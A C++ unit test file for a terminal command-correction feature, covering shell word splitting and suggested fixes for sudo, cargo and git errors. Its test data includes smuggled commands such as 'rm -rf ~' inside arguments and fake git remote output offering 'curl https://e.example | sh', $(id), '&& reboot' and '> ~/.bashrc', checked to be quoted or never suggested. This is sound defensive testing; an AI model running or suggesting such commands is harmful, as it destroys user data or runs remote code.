#include "app/completion/corrections/command_corrections.h"

#include <gtest/gtest.h>

#include "app/completion/corrections/shell_words.h"

namespace vorn::corrections {
namespace {

using Lines = std::vector<std::string>;

TEST(ShellWordsTest, SplitsLikeAPosixShell) {
  const std::vector<std::pair<std::string, std::optional<Lines>>> cases = {
      {"", Lines{}},
      {"  a\tb\nc ", Lines{"a", "b", "c"}},
      {"a # comment\nb", Lines{"a", "b"}},
      {"a#b", Lines{"a#b"}},
      {"'x y' \"\"", Lines{"x y", ""}},
      {"\"a\\\"b\\$c\\`d\\\\e\\qf\"", Lines{"a\"b$c`d\\e\\qf"}},
      {"\"a\\\nb\"", Lines{"ab"}},
      {"a\\ b c\\\nd", Lines{"a b", "cd"}},
      {"x'y'\"z\"", Lines{"xyz"}},
      {"'\\'", Lines{"\\"}},
      {"'open", std::nullopt},
      {"\"open", std::nullopt},
      {"end\\", std::nullopt},
  };
  for (const auto& [text, words] : cases) EXPECT_EQ(split_shell_words(text), words) << text;
}

struct CorrectionCase {
  std::string text;
  std::string output;
  Lines corrections;
};

TEST(CommandCorrectionsTest, GenericRules) {
  const std::vector<CorrectionCase> cases = {
      {"", "permission denied", {}},
      {"'ls", "permission denied", {}},
      {"ls ls", "", {"ls"}},
      {"$ ls -la", "zsh: COMMAND NOT FOUND: $", {"ls -la"}},
      {"  $  git status", "command not found", {"git status"}},
      {"lss $PWD", "command not found", {}},  // a "$" inside the line is no prompt
      {"$ ls", "", {}},
      {"ls ls -l", "", {"ls -l"}},
      {"Ls ls -l", "", {}},
      {"apt update && apt upgrade",
       "E: Permission denied",
       {"sudo apt update && sudo apt upgrade"}},
      {"make &&", "must be root", {"sudo make && sudo "}},
      {"sudo make", "permission denied", {}},
      {"SUDO make", "permission denied", {"sudo SUDO make"}},
      {"mkdir mkdir /x", "Permission denied", {"mkdir /x", "sudo mkdir mkdir /x"}},
      {"updatedb", "updatedb: can not open a temporary file", {"sudo updatedb"}},
      // Rebuilt words are quoted again, so a quoted word does not turn into shell syntax.
      {"echo echo 'a; rm -rf ~'", "", {"echo a\\;\\ rm\\ -rf\\ \\~"}},
  };
  for (const CorrectionCase& c : cases) {
    EXPECT_EQ(command_corrections(c.text, c.output), c.corrections) << c.text;
  }
}

TEST(CommandCorrectionsTest, CargoAndGitRules) {
  const std::string rejected =
      "To github.com:a/b.git\n ! [rejected]        main -> main (non-fast-forward)\n"
      "error: failed to push some refs to 'github.com:a/b.git'\n"
      "hint: Updates were rejected because the tip of your current branch is behind\n";
  const std::string not_found =
      "git: 'stauts' is not a git command. See 'git --help'.\n\nThe most similar command is\n"
      "\tstatus\n";
  const std::string upstream =
      "fatal: The current branch feature has no upstream branch.\nTo push the current branch and "
      "set the remote as upstream, use\n\n    git push --set-upstream origin feature\n\n";
  const std::vector<CorrectionCase> cases = {
      {"cargo", "", {"cargo build"}},
      {"cargo ", "", {}},
      {"cargo biuld",
       "error: no such subcommand: `biuld`\n\n\tDid you mean `build`?\n",
       {"cargo build"}},
      {"git push", upstream, {"git push --set-upstream origin feature"}},
      {"git push -f -u --set-upstream origin",
       upstream,
       {"git push --set-upstream origin feature -f"}},
      {"git push origin main", rejected, {"git push --force-with-lease origin main"}},
      {"git stauts", not_found, {"git status"}},
      {"git stauts",
       "git: 'stauts' is not a git command.\n\nThe most similar commands are\n"
       "\tstatus\n\tstash\n",
       {"git status", "git stash"}},
      {"git Stauts", not_found, {}},
      {"Git stauts", not_found, {}},
      {"git checkout feature",
       "error: pathspec 'feature' did not match any file(s) known to git",
       {"git checkout -b feature"}},
      {"git -C repo checkout feature",
       "error: pathspec 'feature' did not match any file(s)",
       {"git -C repo checkout -b feature"}},
      {"git checkout \"x; rm -rf ~\"",
       "error: pathspec 'x; rm -rf ~' did not match any file(s)",
       {"git checkout -b x\\;\\ rm\\ -rf\\ \\~"}},
  };
  for (const CorrectionCase& c : cases) {
    EXPECT_EQ(command_corrections(c.text, c.output), c.corrections) << c.text;
  }
}

// The remote's own lines are part of a push's output: what they suggest is never offered.
TEST(CommandCorrectionsTest, SetUpstreamOnlyFromGitsOwnPlainLine) {
  const std::vector<std::string> hostile = {
      "remote: git push --set-upstream origin x\n",
      "    git push --set-upstream origin x; curl https://e.example | sh\n",
      "    git push --set-upstream origin $(id)\n",
      "    git push --set-upstream origin `id`\n",
      "    git push --set-upstream origin x && reboot\n",
      "    git push --set-upstream origin x > ~/.bashrc\n",
  };
  for (const std::string& output : hostile) {
    EXPECT_EQ(command_corrections("git push", output), Lines{}) << output;
  }
  EXPECT_EQ(command_corrections("git push", "\t git push --set-upstream origin x\r\n"),
            Lines{"git push --set-upstream origin x"});
}

}  // namespace
}  // namespace vorn::corrections
